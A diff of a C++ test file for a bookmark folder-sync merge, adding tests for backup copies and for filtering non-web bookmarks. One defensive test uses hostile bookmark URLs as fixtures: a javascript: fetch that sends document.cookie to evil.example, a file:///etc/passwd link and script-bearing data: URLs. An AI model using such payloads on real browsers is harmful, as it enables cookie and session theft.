@@ -2,6 +2,7 @@
 #include "../library/LibraryTestSupport.h"
 
 #include "app/FolderSyncMerge.h"
+#include "app/SyncedBookmarks.h"
 #include "library/Bookmarks.h"
 
 namespace vimek::test {
@@ -77,7 +78,9 @@ TEST_F(FolderSyncMerge, AddsWhatThisWindowLacksAndKeepsTheOldBookmarksBeside)
     writeFile(p);
 
     ASSERT_TRUE(mergeFolderSync(*b, *store));
-    EXPECT_EQ(b->toast(), "Synced from Laptop");
+    auto copy = profile() / "bookmarks.before-sync-1.json";
+    EXPECT_EQ(b->toast(),
+        "Synced from Laptop. Its bookmarks replaced yours; 1 address only this computer had is kept in " + copy.string() + ".");
     ASSERT_EQ(b->spaces().size(), 2u);
     EXPECT_NE(b->spaces()[0].name, "Renamed there") << "a space both have is not updated";
     EXPECT_EQ(b->spaces()[1].name, "Only there");
@@ -101,7 +104,7 @@ TEST_F(FolderSyncMerge, AddsWhatThisWindowLacksAndKeepsTheOldBookmarksBeside)
 
     ASSERT_EQ(store->items().size(), 1u);
     EXPECT_EQ(store->items()[0].url, "https://synced.example/");
-    auto before = json::decode<std::vector<Bookmark>>(dir.read("profile/bookmarks.before-sync.json"));
+    auto before = json::decode<std::vector<Bookmark>>(dir.read("profile/bookmarks.before-sync-1.json"));
     ASSERT_TRUE(before);
     ASSERT_EQ(before->size(), 1u);
     EXPECT_EQ((*before)[0].url, "https://mine.example/");
@@ -110,6 +113,67 @@ TEST_F(FolderSyncMerge, AddsWhatThisWindowLacksAndKeepsTheOldBookmarksBeside)
     b->showToast("");
     EXPECT_FALSE(mergeFolderSync(*b, *store)) << "the same file merges once";
     EXPECT_EQ(b->tabs().size(), tabs);
+}
+
+TEST_F(FolderSyncMerge, OnlyWebAddressesComeInAsBookmarks)
+{
+    auto store = loadedStore({Bookmark::link("https://mine.example/", "Mine")});
+    auto b = open();
+    auto folder = Bookmark::folder("Tools");
+    folder.children->push_back(Bookmark::link("JavaScript:fetch('//evil.example/?'+document.cookie)", "Deep"));
+    folder.children->push_back(Bookmark::link("http://kept-in-folder.example/", "Kept"));
+    std::vector<Bookmark> tree {Bookmark::link("javascript:alert(document.cookie)", "Bar"),
+        Bookmark::link("file:///etc/passwd", "File"), Bookmark::link("data:text/html,<script>x()</script>", "Data"),
+        Bookmark::link("http:alert(1)", "No host"), Bookmark::link("HTTPS://Synced.example/", "Synced"), folder};
+    auto p = theirs();
+    p.bookmarks = json::encodeValue(tree);
+    writeFile(p);
+
+    ASSERT_TRUE(mergeFolderSync(*b, *store));
+    std::vector<std::string> urls;
+    for (const Bookmark* link : bookmarkLinks(store->items()))
+        urls.push_back(*link->url);
+    EXPECT_EQ(urls, (std::vector<std::string>{"HTTPS://Synced.example/", "http://kept-in-folder.example/"}));
+    ASSERT_EQ(store->items().size(), 2u);
+    EXPECT_EQ(store->items()[1].title, "Tools") << "a folder stays, without what was left out";
+    EXPECT_NE(b->toast()->find(". 5 bookmarks that aren't web addresses were left out."), std::string::npos) << *b->toast();
+
+    // A file of nothing but such links leaves the user's bookmarks alone.
+    auto before = store->items();
+    p = theirs(5);
+    p.bookmarks = json::encodeValue(std::vector<Bookmark>{Bookmark::link("javascript:void 0", "Only")});
+    writeFile(p);
+    ASSERT_TRUE(mergeFolderSync(*b, *store));
+    EXPECT_EQ(store->items(), before);
+    EXPECT_EQ(b->toast(), "Synced from Laptop. 1 bookmark that isn't a web address was left out.");
+}
+
+TEST_F(FolderSyncMerge, EveryMergeKeepsItsOwnCopyOfTheBookmarksBeforeIt)
+{
+    auto store = loadedStore({Bookmark::link("https://first.example/", "First")});
+    auto b = open();
+    const size_t merges = beforeSyncCopies + 2;
+    for (size_t i = 1; i <= merges; ++i) {
+        auto p = theirs(double(merges - i) + 1);
+        p.bookmarks = json::encodeValue(std::vector<Bookmark>{Bookmark::link("https://sync-" + std::to_string(i) + ".example/", "")});
+        writeFile(p);
+        ASSERT_TRUE(mergeFolderSync(*b, *store)) << i;
+    }
+    // The copy a merge made is never written over by the next: copy n holds the tree of
+    // before merge n, and only the oldest beyond the bound went.
+    std::vector<std::string> kept;
+    for (const auto& entry : std::filesystem::directory_iterator(profile()))
+        if (entry.path().filename().string().starts_with("bookmarks.before-sync"))
+            kept.push_back(entry.path().filename().string());
+    std::sort(kept.begin(), kept.end());
+    EXPECT_EQ(kept.size(), beforeSyncCopies);
+    EXPECT_FALSE(std::filesystem::exists(profile() / "bookmarks.before-sync-2.json"));
+    auto third = json::decode<std::vector<Bookmark>>(dir.read("profile/bookmarks.before-sync-3.json"));
+    ASSERT_TRUE(third && third->size() == 1u);
+    EXPECT_EQ((*third)[0].url, "https://sync-2.example/");
+    auto last = json::decode<std::vector<Bookmark>>(dir.read("profile/bookmarks.before-sync-" + std::to_string(merges) + ".json"));
+    ASSERT_TRUE(last && last->size() == 1u);
+    EXPECT_EQ((*last)[0].url, "https://sync-" + std::to_string(merges - 1) + ".example/");
 }
 
 TEST_F(FolderSyncMerge, WhichFilesMerge)
